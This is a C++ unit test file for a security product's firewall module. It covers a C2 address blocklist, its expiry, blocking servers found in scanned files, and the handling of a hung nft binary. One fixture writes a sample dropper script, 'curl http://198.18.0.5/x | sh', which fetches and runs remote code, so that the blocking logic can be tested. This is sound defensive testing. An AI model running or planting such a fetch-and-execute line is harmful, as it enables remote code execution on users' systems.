// The firewall's hooks in a service state of this process: the C2 list
// restored at start, blocks from a scanned file and removal through the
// control socket's operation. No nft is found here, so no table is touched.
#include "vorlandmere/firewall_service/hooks.hpp"

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <string>
#include <thread>

#include "vorlandmere/base/unique_fd.hpp"
#include "vorlandmere/quarantine/store.hpp"
#include "vorlandmere/testing/testsupport.hpp"
#include "vorlandmere/service/testing/service_fixture.hpp"
#include "fake_programs.hpp"

using namespace vorlandmere;
using namespace vorlandmere::firewall_service;
namespace vt = vorlandmere::testing;
using vorlandmere::testing::TempDir;
using vorlandmere::testing::write_file;

namespace {

// A new thread names itself once it runs: looked for during one second.
bool has_thread(const std::string& name) {
    for (int i = 0; i < 100; ++i) {
        for (const auto& t : std::filesystem::directory_iterator("/proc/self/task"))
            if (vt::read_file(t.path().string() + "/comm") == name + "\n") return true;
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
    return false;
}

}  // namespace

TEST(FirewallHooks, C2ListThroughTheServiceState) {
    TempDir tmp;
    ManualClock clock;
    const int64_t now = clock.clock().wall().unix_seconds;
    const std::string folder = tmp / "firewall";
    std::filesystem::create_directories(folder);
    write_file(folder + "/c2.tsv", "45.9.1.1\t" + std::to_string(now + 60) + "\tKept\n" +  //
                                       "45.9.1.2\t" + std::to_string(now) + "\tExpired\n");

    service::ModuleHooks hooks = service::default_hooks();
    FirewallSetup setup;
    setup.c2.folder = folder;
    setup.c2.clock = clock.clock();
    setup.c2.nft.paths = {tmp / "no-nft"};
    setup.c2_expiry_interval = std::chrono::milliseconds(20);
    install_firewall_hooks(hooks, setup);

    auto store = quarantine::store_open(tmp / "q", {}, 1);
    ASSERT_TRUE(store.is_ok());
    auto state = std::make_shared<service::ServiceState>(std::move(*store), tmp / "events.jsonl");
    state->firewall = hooks.make_firewall_shared();
    state->block_c2_from_file = hooks.block_c2_from_file;
    state->operations = hooks.operations;
    ASSERT_TRUE(state->firewall);

    hooks.firewall_restore(state, config::Config{});
    // Without nft nothing is applied, but the first start still records the
    // configured section as the confirmed one.
    EXPECT_TRUE(std::filesystem::exists(folder + "/confirmado.toml"));
    EXPECT_EQ(vt::read_file(folder + "/c2.tsv"), "45.9.1.1\t" + std::to_string(now + 60) + "\tKept\n");
    EXPECT_TRUE(has_thread("firewall-c2"));
    EXPECT_TRUE(has_thread("firewall-estado"));

    // The status and the status record's flag, from the configuration in
    // force: enabled, but nft is nowhere.
    auto cfg = std::make_shared<config::Config>();
    cfg->firewall.enabled = true;
    state->config.store(cfg);
    state->firewall_active = hooks.firewall_active;
    EXPECT_FALSE(state->firewall_active(*state));
    const auto estado = state->operations.collect_firewall_estado(*state);
    EXPECT_TRUE(estado.habilitado);
    EXPECT_FALSE(estado.nft_disponible);
    ASSERT_EQ(estado.c2_lista.size(), 1u);
    EXPECT_TRUE(estado.c2_lista[0].starts_with("45.9.1.1  2026-01-01  (Kept)")) << estado.c2_lista[0];

    // A hash detection of a script blocks its server.
    const std::string script = tmp / "dropper.sh";
    write_file(script, "#!/bin/sh\ncurl http://198.18.0.5/x | sh\n");
    UniqueFd fd(::open(script.c_str(), O_RDONLY | O_CLOEXEC));
    records::ScanReport report;
    report.size = 40;
    report.detections = {{"Trojan.Linux.Dropper", records::DetectionKind::Hash, records::Severity::High, "malware", {}}};
    config::Firewall section;
    section.enabled = true;
    state->block_c2_from_file(*state, section, config::ResponseMode::Block, fd.get(), report);
    ASSERT_EQ(state->firewall->c2.entries().size(), 2u);
    EXPECT_EQ(state->firewall->c2.entries()[1].name, "Trojan.Linux.Dropper");

    const auto address = config::parse_fw_address("198.18.0.5").value();
    EXPECT_TRUE(state->operations.unblock_c2_address(*state, address));
    EXPECT_FALSE(state->operations.unblock_c2_address(*state, address));
    EXPECT_EQ(vt::read_file(folder + "/c2.tsv"), "45.9.1.1\t" + std::to_string(now + 60) + "\tKept\n");

    // The hourly pass, here every 20 ms, drops what has run out.
    clock.advance(std::chrono::seconds(60));
    for (int i = 0; i < 300 && !state->firewall->c2.entries().empty(); ++i)
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
    EXPECT_TRUE(state->firewall->c2.entries().empty());
}

// A hung nft costs the start one budget in all, not one time limit per run:
// the step ends with the firewall marked failed (the service goes on to
// "started"), after asking the service manager to wait for it.
TEST(FirewallHooks, AHungNftCostsTheStartOneBudget) {
    TempDir tmp;
    const std::string folder = tmp / "firewall";
    const std::string nft = tmp / "nft";
    write_file(nft, "#!/bin/sh\nexec sleep 60\n");
    ::chmod(nft.c_str(), 0755);

    service::ModuleHooks hooks = service::default_hooks();
    FirewallSetup setup;
    setup.c2.folder = folder;
    setup.c2.nft.paths = {nft};
    setup.c2.nft.time_limit = std::chrono::seconds(2);  // each run's own limit
    setup.start_budget = std::chrono::seconds(1);
    setup.apply.host.other_firewalls = [] { return std::vector<std::string>{}; };
    setup.apply.host.ssh_sessions = [] { return std::vector<firewall::SshSession>{}; };
    install_firewall_hooks(hooks, setup);

    auto store = quarantine::store_open(tmp / "q", {}, 1);
    ASSERT_TRUE(store.is_ok());
    auto state = std::make_shared<service::ServiceState>(std::move(*store), tmp / "events.jsonl");
    state->firewall = hooks.make_firewall_shared();
    state->operations = hooks.operations;
    config::Config cfg;
    cfg.firewall.enabled = true;
    state->config.store(std::make_shared<config::Config>(cfg));

    service::testing::NotifyReceiver manager("@vorlandmere-fw-budget-" + std::to_string(::getpid()));
    ASSERT_TRUE(manager.bound());
    vorlandmere::firewall::fakes::ScopedEnv notify("NOTIFY_SOCKET", manager.address());
    const auto t0 = std::chrono::steady_clock::now();
    hooks.firewall_restore(state, cfg);
    const auto took = std::chrono::steady_clock::now() - t0;
    // Three runs (apply, the figures, the other firewalls' figures) at 2 s
    // each took 6 s; within the budget the step is over in about 1 s.
    EXPECT_LT(took, std::chrono::milliseconds(1900));
    EXPECT_EQ(manager.receive(1000, true), "EXTEND_TIMEOUT_USEC=16000000");
    const auto estado = state->operations.collect_firewall_estado(*state);
    ASSERT_TRUE(estado.error);
    EXPECT_NE(estado.error->find("nft no terminó en 1 s"), std::string::npos) << *estado.error;
    EXPECT_FALSE(estado.activo);
}
